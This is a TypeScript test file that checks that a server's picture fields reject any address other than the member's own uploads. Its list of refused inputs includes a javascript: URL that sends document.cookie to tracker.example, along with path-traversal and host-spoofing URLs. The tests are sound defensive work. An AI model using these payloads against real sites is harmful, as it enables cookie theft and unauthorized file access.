// Picture fields under attack: a member storing an address of their choosing (a tracker's, a script, another
// member's upload) that staff browsers would then fetch. Only download URLs of the writer's own uploads on
// this server are taken, stored without their origin; a foreign address stored before keeps its document
// writable.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { DocumentReference } from '../../src/platform/wire/document_model';
import { openDb } from '../db';
import { DocumentsStore } from '../documents_store';
import { startTestServer, type TestServer } from '../testing/test_server';
import {
  addDoc,
  getData,
  memberDoc,
  setDoc,
  signInNewStaff,
  signUp,
  updateDoc,
  uploadPicture,
  wire,
  type Account,
  type Answer,
} from '../testing/http';
import { snapshot } from '../testing/attacks';

let server: TestServer;
let member: Account;
let other: Account;
let staff: Account;
/** A download URL of one of the member's own uploads, and one of the other member's. */
let own: string;
let othersFile: string;

beforeAll(async () => {
  server = await startTestServer();
  [member, other, staff] = [await signUp(server.url), await signUp(server.url), await signInNewStaff(server)];
  for (const m of [member, other])
    expect((await setDoc(server.url, m.token, `users/${m.uid}`, memberDoc(m))).status).toBe(204);
  own = await uploadPicture(server.url, member);
  othersFile = await uploadPicture(server.url, other);
});
afterAll(() => server.stop());

/** The member's own download URL with one part replaced. */
const ownWith = (change: (u: URL) => void): string => {
  const u = new URL(own);
  change(u);
  return u.toString();
};
const ownPath = () => new URL(own).pathname;
/** A download URL in the form documents store it: path and query, no origin. */
const stored = (link: string) => link.slice(server.url.length);

const FOREIGN: [string, () => string][] = [
  ['another host', () => 'https://tracker.example/pixel.png'],
  ['the own file path on another host', () => ownWith((u) => (u.host = 'tracker.example'))],
  ['the own file path on another port', () => ownWith((u) => (u.port = '1'))],
  ['https instead of http', () => ownWith((u) => (u.protocol = 'https:'))],
  ['a data: URL', () => 'data:image/png;base64,iVBORw0KGgo='],
  ['a javascript: URL', () => 'javascript:fetch("https://tracker.example/"+document.cookie)'],
  ['a blob: URL', () => `blob:${server.url}/0f8c6c1e-1d52-4b5e-9a41-3b0c1f6a9d11`],
  ['a protocol-relative address of another host', () => `//tracker.example${stored(own)}`],
  ['the stored form without its leading slash', () => stored(own).slice(1)],
  ["the stored form of another member's upload", () => stored(othersFile)],
  ['the stored form with a wrong token', () => stored(own).replace(/token=.*/, `token=${'x'.repeat(43)}`)],
  [
    'the stored form with dot segments',
    () => stored(own).replace('/uploads/', `/uploads/../../${other.uid}/uploads/`),
  ],
  ['the stored form with a fragment', () => `${stored(own)}#x`],
  ["another member's upload", () => othersFile],
  ['a wrong token', () => ownWith((u) => u.searchParams.set('token', 'x'.repeat(43)))],
  ['no token', () => ownWith((u) => (u.search = ''))],
  ['a file never uploaded', () => ownWith((u) => (u.pathname = u.pathname.replace(/[^/]+$/, 'none.png')))],
  [
    "dot segments to another member's folder",
    () => {
      const theirs = new URL(othersFile);
      return `${server.url}/files/users/${member.uid}/uploads/../..${theirs.pathname.slice('/files/users'.length)}${theirs.search}`;
    },
  ],
  ['encoded dot segments', () => own.replace(`/uploads/`, `/uploads/%2e%2e/%2e%2e/${other.uid}/uploads/`)],
  ['an encoded slash', () => own.replace(`${member.uid}/uploads`, `${member.uid}%2Fuploads`)],
  ['a user part naming another host', () => own.replace('http://', 'http://tracker.example@')],
  ['an extra query key', () => `${own}&next=https://tracker.example/`],
  ['a fragment', () => `${own}#https://tracker.example/`],
  ['the own URL with a trailing space', () => `${own} `],
  ['the own path on the test host name', () => own.replace('127.0.0.1', 'localhost')],
  ['the own path written twice', () => `${own}${ownPath()}`],
];

async function refusedUnchanged(request: () => Promise<Answer>): Promise<void> {
  const before = snapshot(server.dataDir);
  const r = await request();
  expect(r.body.error?.code).toBe('permission-denied');
  expect(snapshot(server.dataDir)).toEqual(before);
}

describe('a picture field refuses every address that is not an own upload of this server', () => {
  it.each(FOREIGN)('photo_url: %s', async (_what, url) => {
    await refusedUnchanged(() =>
      updateDoc(server.url, member.token, `users/${member.uid}`, wire({ photo_url: url() })),
    );
  });

  it.each(
    FOREIGN.flatMap(([what, url]) =>
      (['cnic_front', 'cnic_back', 'fee_screenshot'] as const).map((key) => [key, what, url] as const),
    ),
  )('%s of an application: %s', async (key, _what, url) => {
    const fields = { cnic_front: own, cnic_back: own, fee_screenshot: own, [key]: url() };
    await refusedUnchanged(() =>
      addDoc(
        server.url,
        member.token,
        'applications',
        wire({ application_id: new DocumentReference(`users/${member.uid}`), full_Name: 'M', ...fields }),
      ),
    );
  });

  it('takes the own upload, in either form, and stores it without the origin; and the empty value', async () => {
    for (const [photo, kept] of [
      [own, stored(own)],
      ['', ''],
      [stored(own), stored(own)],
    ]) {
      const r = await updateDoc(server.url, member.token, `users/${member.uid}`, wire({ photo_url: photo }));
      expect(r.status).toBe(204);
      expect((await getData(server.url, staff.token, `users/${member.uid}`))?.photo_url).toEqual({
        s: kept,
      });
    }
  });
});

describe('a foreign address stored before these checks', () => {
  it('leaves the document writable, as long as the picture itself is not rewritten', async () => {
    const path = `users/${member.uid}`;
    const db = openDb(server.dataDir);
    try {
      new DocumentsStore(db).write(path, (before) => ({
        ...before,
        ...wire({ photo_url: 'https://tracker.example/old.png' }),
      }));
    } finally {
      db.close();
    }
    expect((await updateDoc(server.url, member.token, path, wire({ city: 'Multan' }))).status).toBe(204);
    const stored = await getData(server.url, staff.token, path);
    expect([stored?.city, stored?.photo_url]).toEqual([
      { s: 'Multan' },
      { s: 'https://tracker.example/old.png' },
    ]);
    expect((await updateDoc(server.url, member.token, path, wire({ photo_url: own }))).status).toBe(204);
  });
});

describe('links stored with this server’s origin, before links were stored without one', () => {
  it('stay as they are through a staff decision and an edit that sends them back unchanged', async () => {
    const path = 'applications/with-origin';
    const db = openDb(server.dataDir);
    try {
      new DocumentsStore(db).write(path, () =>
        wire({
          application_id: new DocumentReference(`users/${member.uid}`),
          full_Name: 'M',
          cnic_front: own,
          cnic_back: own,
          fee_screenshot: own,
        }),
      );
      new DocumentsStore(db).write(`users/${member.uid}`, (before) => ({
        ...before,
        ...wire({ photo_url: own }),
      }));
    } finally {
      db.close();
    }
    // A decision may change nothing but itself: the stored links must not count as changed.
    expect((await updateDoc(server.url, staff.token, path, wire({ status: 'Approved' }))).status).toBe(204);
    const decided = await getData(server.url, staff.token, path);
    expect([decided?.status, decided?.cnic_front, decided?.fee_screenshot]).toEqual([
      { s: 'Approved' },
      { s: own },
      { s: own },
    ]);
    const profile = `users/${member.uid}`;
    const r = await setDoc(server.url, member.token, profile, {
      ...(await getData(server.url, member.token, profile))!,
      ...wire({ city: 'Quetta' }),
    });
    expect(r.status).toBe(204);
    expect((await getData(server.url, staff.token, profile))?.photo_url).toEqual({ s: own });
  });
});
